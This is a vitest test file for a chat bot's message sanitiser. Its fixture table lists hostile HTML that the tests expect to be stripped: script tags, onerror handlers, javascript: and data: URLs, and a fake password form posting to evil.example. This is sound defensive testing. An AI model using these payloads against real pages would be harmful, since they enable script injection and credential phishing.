import "../../../test/support/page-globals.ts";
import { describe, expect, test } from "vitest";
import { Bot } from "./bot.js";
import { sanitizeMessage } from "./security-model.js";

/** A bot with data protection on: every text it writes passes the shared sanitiser. */
function protectedBot() {
  const bot = new Bot();
  bot.security.configure({ protect_data: true });
  bot.security.initialize();
  return bot;
}

/** The record's markup placed in a document fragment, for inspection. */
const parsed = (html: string) => document.createRange().createContextualFragment(html);

const HOSTILE: [string, string, string][] = [
  ["a script", '<p>hi</p><script>window.hit = 1</script>', "script"],
  ["an event handler", '<img src="x" onerror="window.hit = 1">', "[onerror]"],
  ["a javascript link", '<a href="javascript:window.hit=1">go</a>', 'a[href^="javascript"]'],
  ["an iframe in a plain reply", '<iframe src="https://example.org/"></iframe>', "iframe"],
  ["a form that would post the user's typing elsewhere", '<form action="https://evil.example/"><input name="password"><button>Go</button></form>', "form, input"],
  ["a style sheet", "<style>* { display: none }</style>", "style"],
  ["an inline style", '<p style="position:fixed;inset:0">cover</p>', "[style]"],
  ["an id that shadows the chat's own input", '<textarea id="input"></textarea><span id="input">x</span>', "#input, textarea"],
  ["a class that dresses an answer as the chat's warning", '<p class="talk-message--to-human">fake</p>', ".talk-message--to-human"],
  ["a data-address picture frame", '<iframe src="data:text/html,<script>parent.hit=1</script>"></iframe>', "iframe"],
  ["a template", "<template><img src=x onerror=alert(1)></template>", "template"],
];

describe("hostile message content with data protection on", () => {
  test.each(HOSTILE)("%s is removed from the record", (_name, text, selector) => {
    const bot = protectedBot();
    bot.messaging.writeFromBotEnd(text);
    const [record] = bot.__messages;
    expect(parsed(String(record?.raw)).querySelector(selector)).toBeNull();
    expect(parsed(String(record?.content)).querySelector(selector)).toBeNull();
  });

  test("a frame answer keeps its frame, but not a form or a scripted frame address", () => {
    const out = parsed(sanitizeMessage('<iframe src="javascript:parent.hit=1"></iframe><form><input></form><iframe src="https://example.org/f" title="F"></iframe>', "embedded-form"));
    expect([...out.querySelectorAll("iframe")].map((frame) => frame.getAttribute("src"))).toEqual([null, "https://example.org/f"]);
    expect(out.querySelector("form, input")).toBeNull();
  });

  test("link target and rel and the buttons' data attributes stay; iframes stay only in iframe and form records", () => {
    const bot = protectedBot();
    bot.messaging.writeFromBotEnd('<a href="https://example.org/" target="_blank" rel="noopener">x</a> <button data-method="pushTo" data-parameters="[&quot;hi&quot;]">Ask</button>');
    bot.messaging.writeMessage('<iframe src="https://example.org/map" title="Map" onload="window.hit=1"></iframe>', "iframe");
    bot.messaging.writeMessage('<iframe src="https://example.org/form" title="Form"></iframe>', "embedded-form");
    const [reply, frame, form] = bot.__messages.map((record) => parsed(String(record.raw)));
    expect(reply?.querySelector("a")?.getAttribute("target")).toBe("_blank");
    expect(reply?.querySelector("a")?.getAttribute("rel")).toBe("noopener noreferrer");
    expect(reply?.querySelector("button")?.dataset).toMatchObject({ method: "pushTo", parameters: '["hi"]' });
    expect(frame?.querySelector("iframe")?.getAttribute("src")).toBe("https://example.org/map");
    expect(frame?.querySelector("iframe")?.hasAttribute("onload")).toBe(false);
    expect(form?.querySelector("iframe")?.getAttribute("title")).toBe("Form");
  });

  test("Markdown output keeps its tables, pictures and code classes", () => {
    const out = parsed(sanitizeMessage('<div class="table-wrapper other"><table><tr><td>1</td></tr></table></div><img src="https://example.org/a.png" alt="A"><pre><code class="language-js">x</code></pre>'));
    expect(out.querySelector("div")?.className).toBe("table-wrapper");
    expect(out.querySelector("td")?.textContent).toBe("1");
    expect(out.querySelector("img")?.getAttribute("alt")).toBe("A");
    expect(out.querySelector("code")?.className).toBe("language-js");
  });

  test("streamed chunks are sanitised as a whole, so a tag split across chunks cannot slip through", () => {
    const bot = protectedBot();
    bot.messaging.writeFromBotEnd("<im");
    bot.messaging.amendMessageFromBot('g src="x" onerror="window.hit=1">');
    expect(parsed(String(bot.__messages[0]?.content)).querySelector("[onerror]")).toBeNull();
    expect((window as unknown as { hit?: number }).hit).toBeUndefined();
  });
});
